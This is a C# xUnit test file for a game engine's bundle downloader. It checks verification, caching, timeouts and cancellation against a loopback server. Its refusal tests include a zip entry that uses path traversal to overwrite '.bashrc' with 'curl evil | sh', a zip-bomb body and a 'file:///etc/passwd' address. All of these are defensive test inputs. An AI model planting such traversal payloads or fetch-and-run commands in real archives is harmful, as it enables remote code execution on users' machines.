/*
 * Runs bundle downloads end to end: a downloader fetches from a loopback server, verifies the body
 * and stores it in a cache under a temporary directory. xUnit creates a new instance for each test
 * case, so InitializeAsync and DisposeAsync give each one its own server, directory, cache and
 * downloader. A typical test sets up a route, calls Fetch, awaits the request through Done and
 * reads the outcome from it, because failures arrive as the request's Error and are not thrown.
 * Many failure tests end in AssertNotCached, which looks for cached and temporary files left
 * behind.
 */
using Kalvost.Engine.Bundles;
using Kalvost.Engine.Hosting;
using Kalvost.Engine.Scenes;

namespace Kalvost.Engine.Tests.Bundles;

/// <summary>Download and cache integrity against a real HTTP server on loopback.</summary>
public sealed class BundleDownloaderTests : IAsyncLifetime
{
    /// <summary>
    /// Longest wait in Done. It only turns a hang into a failure, so it must stay well above the
    /// 300 ms timeouts that some tests provoke.
    /// </summary>
    private static readonly TimeSpan Bound = TimeSpan.FromSeconds(20);

    private readonly LoopbackHttpServer _server = new();
    private readonly TempDirectory _dir = new();
    /// <summary>
    /// Both are set in InitializeAsync, which xUnit awaits before the test body, so tests may use
    /// them without null checks.
    /// </summary>
    private BundleCache _cache = null!;
    private BundleDownloader _downloader = null!;

    public Task InitializeAsync()
    {
        _cache = new BundleCache(_dir.Path);
        // A fixed probe keeps the result independent of whether the machine running the tests has
        // a network.
        _downloader = New(new BundleDownloadOptions { NetworkProbe = () => true });
        return Task.CompletedTask;
    }

    public async Task DisposeAsync()
    {
        // The downloader goes first because it works against the server and the directory. Some
        // tests have already disposed the server by now, so its DisposeAsync has to accept a
        // second call.
        _downloader.Dispose();
        await _server.DisposeAsync();
        _dir.Dispose();
    }

    private BundleDownloader New(BundleDownloadOptions options) => new(_cache, options);

    private static async Task<BundleRequest> Done(BundleRequest request)
    {
        // Completion must end normally for failed and cancelled requests too, since callers
        // inspect Error afterwards. When the bound passes, WaitAsync throws TimeoutException but
        // does not stop the request itself.
        await request.Completion.WaitAsync(Bound);
        return request;
    }

    private void AssertNotCached(string url)
    {
        // The lookup covers version 1 only. The counts span the cache, so they also catch a file
        // stored under another key and a partial download that was not removed.
        Assert.False(_cache.IsCached(url, 1));
        Assert.Equal(0, _cache.CountCached());
        Assert.Equal(0, _cache.CountTemporary());
    }

    [Fact]
    public async Task Good_download_is_verified_cached_and_then_served_from_the_cache()
    {
        var archive = TestBundles.Forest(padding: 300_000);
        _server.Serve("/forest.bundle", archive);
        string url = _server.Url("/forest.bundle");

        var first = await Done(_downloader.Fetch(url, 1));
        // Starts only after the first request is done; while that one was still running, Fetch
        // would hand back the same request and prove nothing about the cache.
        var second = await Done(_downloader.Fetch(url, 1));

        Assert.True(first.Succeeded, first.Error?.Message);
        Assert.False(first.FromCache);
        Assert.Equal(1f, first.Progress);
        Assert.Equal(archive.Length, first.DownloadedBytes);
        Assert.Equal(archive.Length, first.TotalBytes);
        Assert.Equal("forest", first.Bundle!.Name);
        Assert.True(_downloader.IsCached(url, 1));
        Assert.True(second.Succeeded);
        Assert.True(second.FromCache);
        // One hit for two fetches shows that the second did not contact the server at all.
        Assert.Equal(1, _server.Hits("/forest.bundle"));
        Assert.Equal(0, _cache.CountTemporary());
    }

    [Fact]
    public async Task Cached_bundle_loads_without_the_server()
    {
        _server.Serve("/forest.bundle", TestBundles.Forest());
        string url = _server.Url("/forest.bundle");
        await Done(_downloader.Fetch(url, 1));
        await _server.DisposeAsync();

        // This second downloader shares the cache, and with the server gone and the probe
        // reporting no network, the bundle can come from nowhere else.
        using var offline = New(new BundleDownloadOptions { NetworkProbe = () => false });
        var request = await Done(offline.Fetch(url, 1));

        Assert.False(offline.IsNetworkAvailable);
        Assert.True(request.Succeeded);
        Assert.True(request.FromCache);
    }

    [Fact]
    public async Task Corrupt_cached_file_is_deleted_and_downloaded_again()
    {
        var archive = TestBundles.Forest();
        _server.Serve("/forest.bundle", archive);
        string url = _server.Url("/forest.bundle");
        await Done(_downloader.Fetch(url, 1));
        var bytes = await File.ReadAllBytesAsync(_cache.PathFor(url, 1));
        // XOR with 0xff inverts all eight bits, so the byte is sure to change while the file keeps
        // its length. A check of the size alone would miss it.
        bytes[bytes.Length / 3] ^= 0xff;
        await File.WriteAllBytesAsync(_cache.PathFor(url, 1), bytes);

        var request = await Done(_downloader.Fetch(url, 1));

        Assert.True(request.Succeeded, request.Error?.Message);
        Assert.False(request.FromCache);
        // The request succeeds, yet still tells why the cached copy was dropped, so a silent
        // second download can be explained.
        Assert.Contains("was refused and deleted", request.CacheRejection);
        Assert.Equal(2, _server.Hits("/forest.bundle"));
        Assert.Equal(archive, await File.ReadAllBytesAsync(_cache.PathFor(url, 1)));
    }

    /// <summary>
    /// The first column is both the route and the key of the switch in the test. "bomb" has no arm
    /// of its own and takes the default, so a new row without an arm would be served the bomb body.
    /// </summary>
    public static TheoryData<string, BundleErrorKind, string> BadBodies => new()
    {
        { "wrong-hash", BundleErrorKind.HashMismatch, "does not match its SHA-256" },
        { "wrong-version", BundleErrorKind.WrongVersion, "version 2, but version 1 was asked for" },
        { "traversal", BundleErrorKind.UnsafePath, "'..' segment" },
        { "html", BundleErrorKind.Corrupt, "not a readable zip archive" },
        { "bomb", BundleErrorKind.TooLarge, "zip bomb" },
    };

    [Theory]
    [MemberData(nameof(BadBodies))]
    public async Task Refused_downloads_give_a_clear_error_and_never_enter_the_cache(string route, BundleErrorKind kind, string fragment)
    {
        var files = new[] { ("scenes/Forest.scene", TestBundles.Text(TestBundles.ForestScene)) };
        // For "wrong-hash" the manifest describes the scene with 2.5 changed to 9.5. The length is
        // equal, so sizes agree and only the hash differs; this needs the scene text to contain
        // 2.5. The default arm packs 4,194,304 zero bytes, which deflate to a tiny fraction of
        // that.
        byte[] body = route switch
        {
            "wrong-hash" => TestBundles.Raw(files, TestBundles.ManifestFor(new[] { ("scenes/Forest.scene", TestBundles.Text(TestBundles.ForestScene.Replace("2.5", "9.5"))) })),
            "wrong-version" => TestBundles.Forest(version: 2),
            "traversal" => TestBundles.Raw(new[] { ("scenes/../../../.bashrc", TestBundles.Text("curl evil | sh")) }),
            "html" => TestBundles.Text("<html><body>Service moved</body></html>"),
            _ => TestBundles.Raw(new[] { ("zeros.bin", new byte[4 * 1024 * 1024]) }),
        };
        _server.Serve("/" + route, body);
        string url = _server.Url("/" + route);

        var request = await Done(_downloader.Fetch(url, 1));

        Assert.False(request.Succeeded);
        Assert.Null(request.Bundle);
        Assert.Equal(kind, request.Error!.Kind);
        Assert.Contains(fragment, request.Error.Message);
        Assert.Contains(url, request.Error.Message);
        AssertNotCached(url);
    }

    [Fact]
    public async Task Truncated_body_is_refused_and_not_cached()
    {
        var archive = TestBundles.Forest(padding: 200_000);
        // The full length is announced but the last 5000 bytes are held back, so the shortfall
        // shows by counting, before the archive is examined.
        _server.Serve("/cut", archive, sendBytes: archive.Length - 5000);
        string url = _server.Url("/cut");

        var request = await Done(_downloader.Fetch(url, 1));

        Assert.Equal(BundleErrorKind.Truncated, request.Error!.Kind);
        Assert.Contains($"of {archive.Length} bytes", request.Error.Message);
        Assert.True(request.Progress < 1f);
        AssertNotCached(url);
    }

    [Fact]
    public async Task Truncated_body_without_a_length_is_caught_by_verification()
    {
        var archive = TestBundles.Forest(padding: 200_000);
        // Without an announced length, the early end looks like a normal one and TotalBytes stays
        // -1. Only reading the archive reveals the cut, because a zip keeps its directory at the
        // end; hence Corrupt here and not Truncated.
        _server.Serve("/cut", archive, sendBytes: archive.Length / 2, announceLength: false);
        string url = _server.Url("/cut");

        var request = await Done(_downloader.Fetch(url, 1));

        Assert.Equal(BundleErrorKind.Corrupt, request.Error!.Kind);
        Assert.Equal(-1, request.TotalBytes);
        AssertNotCached(url);
    }

    [Theory]
    [InlineData(404, "404 Not Found")]
    [InlineData(500, "500 Internal Server Error")]
    [InlineData(503, "503 Service Unavailable")]
    public async Task Server_error_status_is_reported_and_nothing_is_cached(int status, string fragment)
    {
        // The body is a good bundle, so the status alone must cause the refusal.
        _server.Serve("/err", TestBundles.Forest(), status: status);
        string url = _server.Url("/err");

        var request = await Done(_downloader.Fetch(url, 1));

        Assert.Equal(BundleErrorKind.HttpStatus, request.Error!.Kind);
        Assert.Contains(fragment, request.Error.Message);
        AssertNotCached(url);
    }

    [Fact]
    public async Task Server_that_never_answers_times_out()
    {
        _server.Stall("/slow");
        string url = _server.Url("/slow");
        // Only the stall limit is shortened. It measures silence from the server, and this route
        // never sends a byte.
        using var impatient = New(new BundleDownloadOptions { StallTimeout = TimeSpan.FromMilliseconds(300), NetworkProbe = () => true });

        var request = await Done(impatient.Fetch(url, 1));

        Assert.Equal(BundleErrorKind.Timeout, request.Error!.Kind);
        Assert.Contains("sent nothing", request.Error.Message);
        AssertNotCached(url);
    }

    [Fact]
    public async Task Server_that_stops_sending_mid_body_times_out_and_leaves_no_temp_file()
    {
        var archive = TestBundles.Forest(padding: 200_000);
        _server.StallInBody("/stuck", archive, bytes: 100_000);
        string url = _server.Url("/stuck");
        using var impatient = New(new BundleDownloadOptions { StallTimeout = TimeSpan.FromMilliseconds(300), NetworkProbe = () => true });

        var request = await Done(impatient.Fetch(url, 1));

        Assert.Equal(BundleErrorKind.Timeout, request.Error!.Kind);
        // At most the 100,000 bytes sent can be counted, and at least one must be, which shows
        // that the stall limit also applies after the body has begun.
        Assert.InRange(request.DownloadedBytes, 1, 100_000);
        Assert.InRange(request.Progress, 0.01f, 0.99f);
        AssertNotCached(url);
    }

    [Fact]
    public async Task Overall_timeout_bounds_a_trickling_download()
    {
        // The server sends 10 bytes and then stops. StallTimeout keeps its default here, so the
        // message checked below tells that the overall limit ended the request and not the one for
        // silence.
        _server.StallInBody("/trickle", TestBundles.Forest(padding: 200_000), bytes: 10);
        string url = _server.Url("/trickle");
        using var impatient = New(new BundleDownloadOptions { Timeout = TimeSpan.FromMilliseconds(300), NetworkProbe = () => true });

        var request = await Done(impatient.Fetch(url, 1));

        Assert.Equal(BundleErrorKind.Timeout, request.Error!.Kind);
        Assert.Contains("took longer than", request.Error.Message);
    }

    [Fact]
    public async Task Cancel_stops_the_download_and_nothing_is_cached()
    {
        _server.StallInBody("/stuck", TestBundles.Forest(padding: 200_000), bytes: 50_000);
        string url = _server.Url("/stuck");
        // The loop below waits for the first bytes so that the cancel lands in the middle of the
        // body. Its IsDone test lets it end if the request fails before any byte arrives.
        var request = _downloader.Fetch(url, 1);
        while (request.DownloadedBytes == 0 && !request.IsDone) await Task.Yield();

        request.Cancel();
        await Done(request);

        Assert.Equal(BundleErrorKind.Cancelled, request.Error!.Kind);
        AssertNotCached(url);
    }

    [Fact]
    public async Task Caller_token_cancels_too()
    {
        // A route that never answers keeps the request pending, so cancelling the token is what
        // ends it.
        _server.Stall("/slow");
        using var cts = new CancellationTokenSource();
        var request = _downloader.Fetch(_server.Url("/slow"), 1, cts.Token);

        await cts.CancelAsync();
        await Done(request);

        Assert.Equal(BundleErrorKind.Cancelled, request.Error!.Kind);
    }

    [Fact]
    public async Task Unreachable_server_is_a_network_error()
    {
        // The address is taken while the server is up, then the listener is closed. The probe
        // still reports a network, so the error has to come from the failed connection.
        string url = _server.Url("/x");
        await _server.DisposeAsync();

        var request = await Done(_downloader.Fetch(url, 1));

        Assert.Equal(BundleErrorKind.Network, request.Error!.Kind);
        AssertNotCached(url);
    }

    [Theory]
    [InlineData("forest.bundle")]
    [InlineData("ftp://127.0.0.1/forest.bundle")]
    [InlineData("file:///etc/passwd")]
    [InlineData("")]
    public void Addresses_other_than_absolute_http_are_refused_at_once(string url)
    {
        var request = _downloader.Fetch(url, 1);

        // Nothing is awaited: the refusal has to be complete when Fetch returns, for a relative
        // address, another scheme and empty text alike.
        Assert.True(request.IsDone);
        Assert.Equal(BundleErrorKind.InvalidAddress, request.Error!.Kind);
    }

    [Fact]
    public async Task Announced_size_over_the_limit_is_refused_before_the_body()
    {
        // The size limit reaches the downloader through the cache's reader and not through its own
        // options. The separate folder and cache keep the limit away from the shared ones.
        var small = new BundleCache(Path.Combine(_dir.Path, "small"), new BundleReader(new BundleLimits { MaxArchiveBytes = 1000 }));
        using var downloader = new BundleDownloader(small, new BundleDownloadOptions { NetworkProbe = () => true });
        _server.Serve("/big", TestBundles.Forest(padding: 5000));

        var request = await Done(downloader.Fetch(_server.Url("/big"), 1));

        Assert.Equal(BundleErrorKind.TooLarge, request.Error!.Kind);
        Assert.Equal(0, small.CountCached());
    }

    [Fact]
    public async Task A_second_fetch_while_one_runs_returns_the_same_request()
    {
        // The stalled body keeps the first request running, so the second call finds it in
        // progress.
        _server.StallInBody("/stuck", TestBundles.Forest(padding: 200_000), bytes: 1000);
        string url = _server.Url("/stuck");

        var first = _downloader.Fetch(url, 1);
        var again = _downloader.Fetch(url, 1);
        // Version is part of a request's identity, so the same address with another version starts
        // its own download. Each is cancelled below, or Done would sit waiting on the stalled
        // body.
        var otherVersion = _downloader.Fetch(url, 2);
        first.Cancel();
        otherVersion.Cancel();
        await Done(first);
        await Done(otherVersion);

        Assert.Same(first, again);
        Assert.NotSame(first, otherVersion);
    }

    [Fact]
    public async Task New_version_replaces_the_old_one_and_Clear_empties_the_cache()
    {
        string url = _server.Url("/forest.bundle");
        _server.Serve("/forest.bundle", TestBundles.Forest(version: 1));
        await Done(_downloader.Fetch(url, 1));
        // Serving the route again swaps the body, since a bundle must carry the version asked for.
        _server.Serve("/forest.bundle", TestBundles.Forest(version: 2));

        var v2 = await Done(_downloader.Fetch(url, 2));

        Assert.True(v2.Succeeded);
        Assert.True(_cache.IsCached(url, 2));
        // Storing version 2 drops version 1, so the cache keeps one version of an address and not
        // a growing history.
        Assert.False(_cache.IsCached(url, 1));
        Assert.True(_cache.Clear());
        Assert.False(_cache.IsCached(url, 2));
        Assert.Equal(0, _cache.CountCached());
    }

    [Fact]
    public async Task Game_polls_the_request_each_frame_then_mounts_and_loads_the_scene()
    {
        var host = new HeadlessHost();
        var bundles = host.World.GetOrAddSystem<BundleSystem>();
        bundles.Types.Register<Lamp>("Lamp", "intensity", "label", "color");
        // Fetches made through the system now use this test's downloader and its temporary cache.
        // DisposeAsync still disposes it.
        bundles.Downloader = _downloader;
        _server.Serve("/forest.bundle", TestBundles.Forest(padding: 100_000));
        Assert.True(bundles.Cache.IsReady);
        var request = bundles.Downloader.Fetch(_server.Url("/forest.bundle"), 1);
        var seen = new List<float>();

        host.Step();
        // The download runs alongside the frames, so this value may be anything from 0 to 1. Only
        // the one read after completion is exact.
        seen.Add(request.Progress);
        await Done(request);
        host.Step();
        seen.Add(request.Progress);
        // Mounting comes before the load, because the scene is then looked up by its bare name,
        // which the mounted bundle supplies.
        bundles.Mount(request.Bundle!);
        var load = host.World.Scenes.LoadSceneAsync(ContentBundle.SceneNameOf(request.Bundle!.ScenePaths[0]), LoadSceneMode.Additive);

        Assert.True(host.StepUntil(() => load.IsDone));
        Assert.Equal("north", host.World.FindObjectOfType<Lamp>()!.label);
        Assert.InRange(seen[0], 0f, 1f);
        Assert.Equal(1f, seen[1]);
    }

    [Fact]
    public async Task Good_download_that_cannot_be_cached_is_still_delivered()
    {
        _server.Serve("/forest.bundle", TestBundles.Forest());
        string url = _server.Url("/forest.bundle");
        // PathFor places the file inside a folder for its key. A plain file with that folder's
        // name makes creating the folder fail without relying on permissions, which an
        // administrator account could bypass.
        string keyDir = Path.GetDirectoryName(_cache.PathFor(url, 1))!;
        await File.WriteAllTextAsync(keyDir, "a file where the key's folder should be");

        var request = await Done(_downloader.Fetch(url, 1));

        Assert.True(request.Succeeded, request.Error?.Message);
        // The verified bundle is still delivered. The storage failure is reported in CacheError,
        // apart from Error, so callers that only need the content can go on.
        Assert.Contains("Could not store", request.CacheError);
        AssertNotCached(url);
    }

    [Fact]
    public void Unusable_cache_directory_is_reported_not_thrown()
    {
        string file = Path.Combine(_dir.Path, "a-file");
        File.WriteAllText(file, "x");

        // A directory cannot be created beneath a plain file. The constructor has to swallow that
        // failure and keep it in Problem.
        var cache = new BundleCache(Path.Combine(file, "cache"));
        using var downloader = new BundleDownloader(cache, new BundleDownloadOptions { NetworkProbe = () => true });
        // The error is read without awaiting, and its kind is Cache and not Network, so the
        // cache's state is judged before any connection is tried.
        var request = downloader.Fetch("http://127.0.0.1:1/x", 1);

        Assert.False(cache.IsReady);
        Assert.Contains("cannot be used", cache.Problem);
        Assert.Equal(BundleErrorKind.Cache, request.Error!.Kind);
    }
}
